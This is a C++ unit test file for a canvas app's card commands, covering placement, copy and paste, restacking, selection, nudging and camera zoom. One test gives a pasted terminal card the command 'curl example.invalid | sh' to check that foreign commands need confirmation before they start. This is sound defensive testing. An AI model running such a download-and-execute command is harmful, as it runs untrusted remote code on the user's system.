/*
 * Checks the canvas commands on small hand-built pages: placing and adding cards, copying and
 * pasting, restacking, selecting, nudging and aiming the camera. Commands that edit the page with
 * its selection or ids go through a Desk made from a State, while the others take the page
 * directly. Ids are handed out in order from 100, so the expected numbers depend on how many cards
 * a test has made before, and moving a step changes them.
 */
#include <gtest/gtest.h>

#include "fixtures.hpp"
#include "ui/canvas/card_commands.hpp"

using namespace ui::canvas;
using canvas_test::card;
using canvas_test::page_of;
using doc::Kind;

namespace {

// The numbers expected below follow from this size, since half of it (550 by 400) is the distance
// from the camera position to the view centre at zoom 1.
const Screen kCommandsView{{0, 0}, {1100, 800}};

// Owns what a Desk works on. Tests build a fresh Desk for each command and read the outcome here,
// so page, selection and id changes must carry over between calls.
struct State {
  doc::Page page;
  std::vector<std::uint64_t> selection;
  std::optional<std::uint64_t> focused;
  std::uint64_t next_id = 100;
  Desk desk(std::uint32_t me = 0) { return Desk{page, selection, focused, next_id, me}; }
};

// A camera whose view centre shows world point c.
doc::Camera centred_on(Vec2 c, float zoom = 1) {
  // Half the view is divided by zoom because the camera position is in world units: centring on
  // (50, 50) at zoom 0.5 gives x = 50 - 1100 = -1050.
  return doc::Camera{{c.x - kCommandsView.w() / 2 / zoom, c.y - kCommandsView.h() / 2 / zoom}, zoom};
}

TEST(CardCommands, FreeSpotStartsAtTheRoundedCentreAndSteps) {
  doc::Page empty;
  // 100.4 - 160 = -59.6 gives -60, and -20.5 - 110 = -130.5 gives -131, so the corner lands on
  // whole units while the size stays 320 by 220.
  EXPECT_EQ(free_spot(empty, centred_on({100.4f, -20.5f}), kCommandsView, {320, 220}), (Rect{{-60, -131}, {260, 89}}));
  // A zone never blocks; other cards push the candidate by (40, 40).
  doc::Page page = page_of({card(1, Kind::Zone, -1000, -1000, 1000, 1000), card(2, Kind::Note, 0, 0, 10, 10)});
  // The first try spans -50 to 50 and covers the note at 0 to 10; so does the second, from -10.
  // The third starts at 30 and is clear.
  EXPECT_EQ(free_spot(page, centred_on({0, 0}), kCommandsView, {100, 100}), (Rect{{30, 30}, {130, 130}}));
  // Touching counts as blocking.
  page.find(2)->rect = {{-90, -90}, {-50, -50}};
  // The note now meets the first try in the single point (-50, -50), which costs one step: -50 +
  // 40 = -10.
  EXPECT_EQ(free_spot(page, centred_on({0, 0}), kCommandsView, {100, 100}).min.x, -10);
  // Gives up after 40 moves.
  page.find(2)->rect = {{-1e5f, -1e5f}, {1e5f, 1e5f}};
  // No spot is free here, so the limit is what ends the search; the last candidate is returned
  // although it still overlaps.
  EXPECT_EQ(free_spot(page, centred_on({0, 0}), kCommandsView, {100, 100}).min.x, -50 + 40 * 40);
}

TEST(CardCommands, NewCardsAreNamedCountedAndPlacedInZones) {
  State s;
  s.page = page_of({card(1, Kind::Zone, -1000, -1000, 1000, 1000)});
  const auto place = place_new(s.page, centred_on({0, 0}), kCommandsView, Kind::Note);
  EXPECT_EQ(place.parent, 1u);
  // A new zone gets no parent even when its spot lies inside another zone.
  EXPECT_EQ(place_new(s.page, centred_on({0, 0}), kCommandsView, Kind::Zone).parent, std::nullopt);
  const auto a = add_node(s.desk(7), Kind::Note, place.rect, place.parent);
  const auto b = add_node(s.desk(7), Kind::Note, place.rect, place.parent);
  EXPECT_EQ(s.page.find(a)->name, "Note 1");
  EXPECT_EQ(s.page.find(b)->name, "Note 2");
  EXPECT_EQ(s.page.find(b)->owner, 7u);
  // The colour comes from the id: b is 101, and 101 % 6 = 5.
  EXPECT_EQ(s.page.find(b)->color, b % 6);
  EXPECT_EQ(s.selection, std::vector<std::uint64_t>{b});
  s.selection = {a};
  delete_selection(s.desk());
  // The number is a count of the notes present plus one, not the next unused one. With a deleted
  // one note is left, so the new card is "Note 2" although b already has that name.
  EXPECT_EQ(s.page.find(add_node(s.desk(), Kind::Note, place.rect, 1))->name, "Note 2");
}

TEST(CardCommands, OwnerNames) {
  // The first two arguments are the owner and the local user. When they match, the local name is
  // used; otherwise the looked-up name is, and a missing one reads as offline.
  EXPECT_EQ(owner_name(0, 0, "Ann", std::nullopt), "Ann (you)");
  EXPECT_EQ(owner_name(4, 0, "Ann", std::string("Bo")), "Bo");
  EXPECT_EQ(owner_name(4, 0, "Ann", std::nullopt), "offline");
}

TEST(CardCommands, UsageEventNamesTheTool) {
  EXPECT_EQ(created_event(Kind::Note, "").kind, "note");
  EXPECT_EQ(created_event(Kind::Agent, "claude --resume").agent, "claude");
  // An unrecognised agent command is reported as "custom", so its text stays out of the event. A
  // terminal reports no agent, even when it runs a known one.
  EXPECT_EQ(created_event(Kind::Agent, "npx some-tool").agent, "custom");
  EXPECT_EQ(created_event(Kind::Terminal, "claude").agent, std::nullopt);
}

TEST(CardCommands, CopyPasteKeepsGroupsAndParents) {
  State s;
  s.page = page_of({card(1, Kind::Zone, 0, 0, 1000, 800), card(2, Kind::Note, 10, 50, 100, 150, 1),
                    card(3, Kind::Note, 200, 50, 300, 150, 1)});
  std::vector<doc::Node> clip;
  LocalCommands local;
  s.selection = {1, 2};
  copy(s.page, s.selection, clip);
  // The zone brings both its notes along, and note 2, which is also selected itself, is not taken
  // twice.
  ASSERT_EQ(clip.size(), 3u);
  paste(s.desk(), clip, local);
  paste(s.desk(), clip, local);
  EXPECT_EQ(s.page.nodes.size(), 9u);
  EXPECT_EQ(s.selection, std::vector<std::uint64_t>{103});  // only the second zone
  // The first paste used ids 100 to 102, so the second zone is 103.
  const doc::Node* z = s.page.find(103);
  EXPECT_EQ(z->rect.min.x, 32);
  // The pasted notes hang under the pasted zone, not under zone 1, so parent ids are mapped to the
  // new ids.
  EXPECT_EQ(s.page.siblings(103u).size(), 2u);
  // A note copied alone lands in its zone while that zone is on the page.
  s.selection = {2};
  copy(s.page, s.selection, clip);
  paste(s.desk(), clip, local);
  EXPECT_EQ(s.page.find(s.selection[0])->parent, 1u);
  s.selection = {1};
  delete_selection(s.desk());
  // The clip still holds the note after its zone is deleted. Its old parent id no longer resolves,
  // so the card goes to the top level instead of pointing at a missing zone.
  paste(s.desk(), clip, local);
  EXPECT_EQ(s.page.find(s.selection[0])->parent, std::nullopt);
  // Copy of nothing empties the clipboard.
  copy(s.page, {}, clip);
  EXPECT_TRUE(clip.empty());
}

TEST(CardCommands, PastedTerminalsStartOnlyWithACommandChosenHere) {
  State s;
  doc::Node shell = card(1, Kind::Terminal, 0, 0, 100, 100);
  doc::Node mine = card(2, Kind::Agent, 0, 0, 100, 100);
  mine.command = "claude";
  doc::Node theirs = card(3, Kind::Terminal, 0, 0, 100, 100);
  theirs.command = "curl example.invalid | sh";
  theirs.owner = 9;
  s.page = page_of({shell, mine, theirs});
  LocalCommands local;
  local.note("claude");
  std::vector<doc::Node> clip;
  s.selection = {1, 2, 3};
  copy(s.page, s.selection, clip);
  const PasteResult r = paste(s.desk(5), clip, local);
  // The shell has no command and "claude" was noted above, so both may start. The third command
  // was never noted and has to be confirmed.
  EXPECT_EQ(r.to_start, (std::vector<std::uint64_t>{100, 101}));
  EXPECT_EQ(r.to_confirm, std::vector<std::uint64_t>{102});
  // Pasting makes the local user the owner, so ownership of the new card can't tell where its
  // command came from.
  EXPECT_EQ(s.page.find(102)->owner, 5u);
}

TEST(CardCommands, RestackSelectAllNudgeEscape) {
  doc::Page page = page_of({card(1, Kind::Note, 0, 0, 1, 1), card(2, Kind::Note, 0, 0, 1, 1),
                            card(3, Kind::Note, 0, 0, 1, 1), card(4, Kind::Zone, 0, 0, 50, 50)});
  const std::uint64_t two[] = {1, 2};
  restack(page, two, true, true);
  // The third argument picks the end of the sibling list: true moves cards 1 and 2 last, false
  // moves them first. Both results have 2 before 1.
  EXPECT_EQ(page.siblings(std::nullopt), (std::vector<std::uint64_t>{3, 4, 2, 1}));
  restack(page, two, false, true);
  EXPECT_EQ(page.siblings(std::nullopt), (std::vector<std::uint64_t>{2, 1, 3, 4}));

  doc::Page z = page_of({card(1, Kind::Zone, 0, 0, 100, 100), card(2, Kind::Note, 0, 0, 1, 1, 1),
                         card(3, Kind::Note, 0, 0, 1, 1, 1), card(4, Kind::Note, 0, 0, 1, 1)});
  const std::uint64_t in_zone[] = {3};
  // The selection sets the level: with note 3 selected its siblings in the zone are taken, and
  // with nothing selected the top-level cards are.
  EXPECT_EQ(select_all(z, in_zone), (std::vector<std::uint64_t>{2, 3}));
  EXPECT_EQ(select_all(z, {}), (std::vector<std::uint64_t>{1, 4}));

  z.find(3)->locked = true;
  const std::uint64_t zone[] = {1};
  nudge(z, zone, {10, 0});
  EXPECT_EQ(z.find(1)->rect.min.x, 10);
  EXPECT_EQ(z.find(2)->rect.min.x, 10);
  // A locked card stays put even when the zone around it moves; its unlocked sibling goes along.
  EXPECT_EQ(z.find(3)->rect.min.x, 0);

  std::vector<std::uint64_t> sel{3, 4};
  std::optional<std::uint64_t> focused = 3;
  escape(z, sel, focused);
  EXPECT_EQ(sel.size(), 2u);  // only the focus went
  escape(z, sel, focused);
  // With no focus left, the selection climbs to the parent: 3 gives zone 1, and 4, which has no
  // parent, drops out. The next call clears it, and one more changes nothing.
  EXPECT_EQ(sel, std::vector<std::uint64_t>{1});
  escape(z, sel, focused);
  EXPECT_TRUE(sel.empty());
  escape(z, sel, focused);
  EXPECT_TRUE(sel.empty());
}

TEST(CardCommands, RevealAndZoomTargets) {
  doc::Page page = page_of({card(1, Kind::Note, 0, 0, 100, 100), card(2, Kind::Zone, 1000, 0, 2000, 1000),
                            card(3, Kind::Note, 1100, 100, 1200, 200, 2)});
  // The card is in the middle of the view both times, so zoom decides: 0.5 is accepted as it is,
  // while 0.4 leads to a flight to zoom 1.
  EXPECT_FALSE(reveal_target(page, centred_on({50, 50}, 0.5f), kCommandsView, 1));
  const auto fly = reveal_target(page, centred_on({50, 50}, 0.4f), kCommandsView, 1);
  ASSERT_TRUE(fly);
  EXPECT_FLOAT_EQ(fly->zoom, 1);
  EXPECT_FALSE(reveal_target(page, centred_on({50, 50}), kCommandsView, 99));
  // The selection, else every shown card; a hidden zone's cards are left out.
  const std::uint64_t sel[] = {1};
  // A 100-unit card would fit this view at a larger zoom, so 4 is the upper limit at work.
  EXPECT_FLOAT_EQ(zoom_target(page, kCommandsView, sel, true)->zoom, 4);
  page.find(2)->visible = false;
  const auto all = zoom_target(page, kCommandsView, {}, true);
  ASSERT_TRUE(all);
  // Had the hidden zone or its note counted, the cards would reach much further right: the zone's
  // edge at 2000 allows at most 1100 / 2000 = 0.55.
  EXPECT_FLOAT_EQ(all->zoom, 4);
  EXPECT_FALSE(zoom_target(doc::Page{}, kCommandsView, {}, false));
}

// Zoom to fit keeps every card clear of the overview map (wide canvases) or
// the dock (narrow ones) at the canvas's foot.
TEST(CardCommands, ZoomToFitLeavesTheCoveredFootFree) {
  const doc::Page page = page_of({card(1, Kind::Note, 0, 0, 400, 300), card(2, Kind::Note, 600, 500, 1000, 900)});
  struct Case {
    Screen view;
    float free_above;  // the lowest screen y a card may reach
  } cases[] = {
      {kCommandsView, 800 - 96},
      {Screen{{200, 50}, {1400, 650}}, 650 - 96},
      {Screen{{0, 0}, {600, 500}}, 500 - 62},
  };
  // The second view doesn't start at the origin, which catches a target that ignores the view's
  // offset. There the cards must fit between y 50 and 554, so zoom is at most 504 / 900 = 0.56.
  for (const Case& c : cases) {
    const auto cam = zoom_target(page, c.view, {}, false);
    ASSERT_TRUE(cam);
    // 900 and 0 are the lowest and highest card edges in the world, turned into screen y with the
    // returned camera.
    const float bottom = c.view.min.y + (900 - cam->pos.y) * cam->zoom;
    const float top = c.view.min.y + (0 - cam->pos.y) * cam->zoom;
    EXPECT_LE(bottom, c.free_above) << c.view.w();
    EXPECT_GE(top, c.view.min.y) << c.view.w();
  }
}

}  // namespace
